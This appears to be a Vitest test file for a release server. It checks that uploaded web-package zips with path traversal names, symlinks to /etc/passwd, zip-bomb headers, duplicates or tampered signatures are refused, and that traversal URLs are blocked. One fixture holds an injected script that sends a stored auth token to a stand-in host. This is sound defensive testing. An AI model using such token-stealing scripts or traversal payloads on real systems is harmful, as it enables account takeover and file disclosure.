import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { NO_PUBLIC_KEY } from '../src/modules/releases/service.js';
import { MANIFEST_FILE, SIGNATURE_FILE } from '../src/modules/releases/signing.js';
import { unpackWebPackage } from '../src/modules/releases/webPackage.js';
import { zipArchive, type ZipEntry } from '../src/tools/zipWriter.js';
import { createContext, createTenant, createUser, signIn, type Caller, type TestContext } from './context.js';
import { OTHER_KEYS, RELEASE_KEYS, signedWebZip, webPage } from './release-fixtures.js';

const work = fs.mkdtempSync(path.join(os.tmpdir(), 'kvn-web-'));
afterAll(() => fs.rmSync(work, { recursive: true, force: true }));

const page = webPage;

let counter = 0;
function zipFile(entries: ZipEntry[] | Buffer): string {
  const file = path.join(work, `p${(counter += 1)}.zip`);
  fs.writeFileSync(file, Buffer.isBuffer(entries) ? entries : zipArchive(entries));
  return file;
}

describe('unpacking a web package', () => {
  it('writes plain files and folders below its own folder', async () => {
    const target = path.join(work, 'good');
    await unpackWebPackage(zipFile([...page('1.2.0'), { name: 'assets/' }, { name: 'assets/app.js', data: Buffer.from('console.log(1)') }, { name: 'ocr/lang/chi_sim.gz', data: Buffer.alloc(70_000, 7) }]), target, '1.2.0');
    expect(fs.readFileSync(path.join(target, 'assets/app.js'), 'utf8')).toBe('console.log(1)');
    expect(fs.statSync(path.join(target, 'ocr/lang/chi_sim.gz')).size).toBe(70_000);
  });

  // A name the zip reader would turn into a path outside, written raw into the archive.
  const escape = (name: string) => ({ name, data: Buffer.from('escaped') });
  const hostile: [string, ZipEntry[] | Buffer, string, { maxBytes: number; maxFiles: number }?][] = [
    ['a parent path', [...page('1.0.0'), escape('../outside.txt')], '文件路径不允许'],
    ['a parent path further down', [...page('1.0.0'), escape('assets/../../outside.txt')], '文件路径不允许'],
    ['an absolute path', [...page('1.0.0'), escape('/tmp/outside.txt')], '文件路径不允许'],
    ['a drive letter', [...page('1.0.0'), escape('C:/outside.txt')], '文件路径不允许'],
    ['backslashes climbing out', [...page('1.0.0'), escape('..\\..\\outside.txt')], '文件路径不允许'],
    ['an empty segment', [...page('1.0.0'), escape('assets//app.js')], '文件路径不允许'],
    ['a symbolic link', [...page('1.0.0'), { name: 'assets/link', data: Buffer.from('/etc/passwd'), mode: 0o120777 }], '不允许链接或特殊文件'],
    ['a device file', [...page('1.0.0'), { name: 'dev', data: Buffer.alloc(0), mode: 0o020666 }], '不允许链接或特殊文件'],
    ['a name that comes twice', [...page('1.0.0'), { name: 'a.js', data: Buffer.from('1') }, { name: 'a.js', data: Buffer.from('2') }], '文件重复'],
    ['too many files', [...page('1.0.0'), ...Array.from({ length: 5 }, (_, i) => ({ name: `f${i}.js`, data: Buffer.from('x') }))], '文件数超过 4 个', { maxBytes: 1 << 20, maxFiles: 4 }],
    ['too many bytes once unpacked', [...page('1.0.0'), { name: 'big.bin', data: Buffer.alloc(300_000) }], '解压后超过', { maxBytes: 200_000, maxFiles: 100 }],
    ['no page', [{ name: 'version.json', data: Buffer.from('{"version":"1.0.0"}') }], '缺少 index.html'],
    ['no version file', [page('1.0.0')[0]!], '缺少 version.json'],
    ['another version inside', page('0.0.0'), '包内版本为 0.0.0，与发布的版本号 1.0.0 不一致'],
    ['bytes that are no zip', Buffer.from('MZ this is an installer, not a zip'), '不是有效的 zip 文件'],
  ];
  it.each(hostile)('refuses %s and leaves nothing behind', async (_case, entries, reason, limits) => {
    const target = path.join(work, `bad${counter}`);
    await expect(unpackWebPackage(zipFile(entries), target, '1.0.0', limits)).rejects.toMatchObject({ statusCode: 400, message: expect.stringContaining(reason) });
    expect(fs.existsSync(target)).toBe(false);
    expect(fs.existsSync(path.join(work, 'outside.txt'))).toBe(false);
    expect(fs.existsSync('/tmp/outside.txt')).toBe(false);
  });

  it('refuses an archive whose entry inflates to more than it declares', async () => {
    const honest = zipArchive([...page('1.0.0'), { name: 'bomb.bin', data: Buffer.alloc(100_000) }]);
    // Declare 10 bytes for the 100 kB entry, in the central directory and the local header alike.
    const lying = Buffer.from(honest);
    for (let at = lying.indexOf('bomb.bin'); at !== -1; at = lying.indexOf('bomb.bin', at + 1)) {
      const central = lying.readUInt32LE(at - 46) === 0x02014b50;
      lying.writeUInt32LE(10, central ? at - 46 + 24 : at - 30 + 22);
    }
    const target = path.join(work, 'bomb');
    await expect(unpackWebPackage(zipFile(lying), target, '1.0.0', { maxBytes: 50_000, maxFiles: 10 })).rejects.toMatchObject({ statusCode: 400 });
    expect(fs.existsSync(target)).toBe(false);
  });
});

describe('serving the newest web release', () => {
  let ctx: TestContext;
  let owner: Caller;
  const builtIn = path.join(work, 'built-in');

  beforeAll(async () => {
    fs.mkdirSync(path.join(builtIn, 'assets'), { recursive: true });
    fs.writeFileSync(path.join(builtIn, 'index.html'), '<!doctype html><body>build built-in</body>');
    fs.writeFileSync(path.join(builtIn, 'assets', 'old-abc123.js'), 'old build');
    ctx = await createContext({ clientDir: builtIn, releases: { publishers: [{ tenantCode: 'WEB001', phone: '13712349999' }], publicKey: RELEASE_KEYS.publicKey } });
    const shop = await createTenant(ctx.db, 'WEB001');
    await createUser(ctx.db, [[shop.id, 'OWNER']], '13712349999');
    owner = await signIn(ctx.app, '13712349999');
  });
  afterAll(() => ctx.close());

  const send = (version: string, body: Buffer) =>
    owner({ method: 'POST', url: '/api/releases', query: { platform: 'web', version, fileName: `web-${version}.zip` }, payload: body, headers: { 'content-type': 'application/octet-stream' } });
  const appFiles = (version: string): ZipEntry[] => [...page(version), { name: 'assets/app.js', data: Buffer.from(`app ${version}`) }];
  const publish = (version: string) => send(version, signedWebZip(version, appFiles(version)));
  const uploads = () => ['incoming', 'releases', 'web'].map((dir) => fs.readdirSync(path.join(ctx.dataDir, 'uploads', dir)));
  const shown = async () => {
    const res = await ctx.app.inject({ method: 'GET', url: '/' });
    expect(res.headers['content-security-policy']).toContain("frame-ancestors 'none'");
    expect(res.headers['cache-control']).toBe('no-cache');
    return /build ([\w.-]+)/.exec(res.body)?.[1];
  };

  it('serves the newest published build at the root, and falls back when it is deleted', async () => {
    expect(await shown()).toBe('built-in');
    const first = (await publish('1.2.0')).json();
    expect(await shown()).toBe('1.2.0');
    const second = (await publish('1.10.0')).json();
    // An older version published later is not newer.
    const third = (await publish('1.3.0')).json();
    expect(await shown()).toBe('1.10.0');
    expect((await ctx.app.inject({ method: 'GET', url: '/assets/app.js' })).body).toBe('app 1.10.0');
    // A page of an older build still gets its assets.
    const old = await ctx.app.inject({ method: 'GET', url: '/assets/old-abc123.js' });
    expect(old.body).toBe('old build');
    expect(old.headers['cache-control']).toContain('immutable');

    await owner({ method: 'DELETE', url: `/api/releases/${second.id}` });
    expect(await shown()).toBe('1.3.0');
    await owner({ method: 'DELETE', url: `/api/releases/${third.id}` });
    await owner({ method: 'DELETE', url: `/api/releases/${first.id}` });
    expect(await shown()).toBe('built-in');
    expect(fs.readdirSync(path.join(ctx.dataDir, 'uploads', 'web'))).toEqual([]);
  });

  // A script of the publisher's own in the page is what a signature keeps out.
  const injected = { name: 'index.html', data: Buffer.from('<!doctype html><body>build evil<script>fetch("//x/?t="+localStorage["kvn-token"])</script></body>') };
  const replace = (name: string, entry: ZipEntry) => (entries: ZipEntry[]) => entries.map((e) => (e.name === name ? entry : e));
  const refused: [string, Buffer, string][] = [
    ['an unsigned package', zipArchive(appFiles('2.0.0')), '未签名'],
    ['a package signed with another key', signedWebZip('2.0.0', appFiles('2.0.0'), { keys: OTHER_KEYS }), '签名无效'],
    ['a page changed after signing', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: replace('index.html', injected) }), '文件与签名清单不符：index.html'],
    ['a file added after signing', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: (e) => [...e, { name: 'assets/extra.js', data: Buffer.from('1') }] }), '文件不在签名清单中：assets/extra.js'],
    ['a file taken out after signing', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: (e) => e.filter((f) => f.name !== 'assets/app.js') }), '缺少签名清单中的文件：assets/app.js'],
    ['a manifest changed after signing', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: replace(MANIFEST_FILE, { name: MANIFEST_FILE, data: Buffer.from('{"version":"2.0.0","files":[]}') }) }), '签名无效'],
    ['a signature that is no signature', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: replace(SIGNATURE_FILE, { name: SIGNATURE_FILE, data: Buffer.from('bm90IGEgc2lnbmF0dXJl') }) }), '签名无效'],
    ['a signed manifest of another version', signedWebZip('2.0.0', appFiles('2.0.0'), { manifestVersion: '1.0.0' }), '签名清单的版本为 1.0.0，与发布的版本号 2.0.0 不一致'],
    ['a build of another version', signedWebZip('2.0.0', appFiles('1.9.9')), '与发布的版本号 2.0.0 不一致'],
  ];
  it.each(refused)('refuses %s, keeps nothing of it and serves what it served before', async (_case, body, reason) => {
    const res = await send('2.0.0', body);
    expect(res.statusCode).toBe(400);
    expect(res.json().message).toContain(reason);
    expect(uploads()).toEqual([[], [], []]);
    expect(await shown()).toBe('built-in');
  });

  it('takes no web package at all while the server has no public key', async () => {
    const keyless = await createContext({ releases: { publishers: [{ tenantCode: 'WEB002', phone: '13712349998' }] } });
    try {
      const shop = await createTenant(keyless.db, 'WEB002');
      await createUser(keyless.db, [[shop.id, 'OWNER']], '13712349998');
      const publisher = await signIn(keyless.app, '13712349998');
      const res = await publisher({ method: 'POST', url: '/api/releases', query: { platform: 'web', version: '1.0.0', fileName: 'w.zip' }, payload: signedWebZip('1.0.0'), headers: { 'content-type': 'application/octet-stream' } });
      expect(res.statusCode).toBe(400);
      expect(res.json()).toEqual({ message: NO_PUBLIC_KEY });
      // Desktop and Android packages need no key of the server's.
      const apk = await publisher({ method: 'POST', url: '/api/releases', query: { platform: 'android', version: '1.0.0', fileName: 'a.apk' }, payload: Buffer.from('apk'), headers: { 'content-type': 'application/octet-stream' } });
      expect(apk.statusCode).toBe(200);
    } finally {
      await keyless.close();
    }
  });

  it('refuses paths that leave the served folder', async () => {
    for (const url of ['/../package.json', '/assets/..%2f..%2fpackage.json', '/%2e%2e/%2e%2e/etc/passwd']) {
      const res = await ctx.app.inject({ method: 'GET', url });
      expect([400, 403, 404]).toContain(res.statusCode);
      expect(res.body).not.toContain('"name"');
    }
  });
});
